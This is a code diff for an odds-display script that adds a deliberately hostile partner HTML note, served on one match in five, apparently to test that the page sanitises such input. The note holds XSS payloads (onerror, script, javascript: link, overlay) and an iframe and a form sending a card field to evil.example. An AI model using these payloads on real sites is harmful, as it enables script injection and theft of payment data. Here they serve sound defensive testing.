@@ -454,7 +454,24 @@ function quotes(ctx: ScriptContext, gs: GroupSeason, match: MatchSeason): JsonOb
     const row = rows[best];
     if (row) row.bq[c] = true;
   }
-  return { h: ['1', 'X', '2'], q: rows, hd: '<p>Il gioco è vietato ai minori di 18 anni. Gioca responsabilmente.</p>' };
+  return { h: ['1', 'X', '2'], q: rows, hd: isHostileOddsMatch(match.id) ? HOSTILE_ODDS_NOTE : SAFE_ODDS_NOTE };
+}
+
+const SAFE_ODDS_NOTE = '<p>Il gioco è vietato ai minori di 18 anni. Gioca responsabilmente.</p>';
+
+/** A partner's note as a careless or hostile partner might send it: nothing of it may run. */
+export const HOSTILE_ODDS_NOTE = [
+  '<p>Il gioco è vietato ai minori di 18 anni. <a href="https://www.adm.gov.it">Gioca responsabilmente</a>.</p>',
+  '<img src=x onerror="window.__oddsPwned=1">',
+  '<script>window.__oddsPwned=2</script>',
+  '<p style="position:fixed;inset:0;background:red" onclick="window.__oddsPwned=3">Bonus di benvenuto</p>',
+  '<a href="javascript:window.__oddsPwned=4">Scopri di più</a>',
+  '<iframe src="https://evil.example/"></iframe><form action="https://evil.example/"><input name="card"></form>',
+].join('');
+
+/** One match in five carries the hostile note. */
+export function isHostileOddsMatch(matchId: string): boolean {
+  return Number(matchId) % 5 === 0;
 }
 
 // Nearest matches.
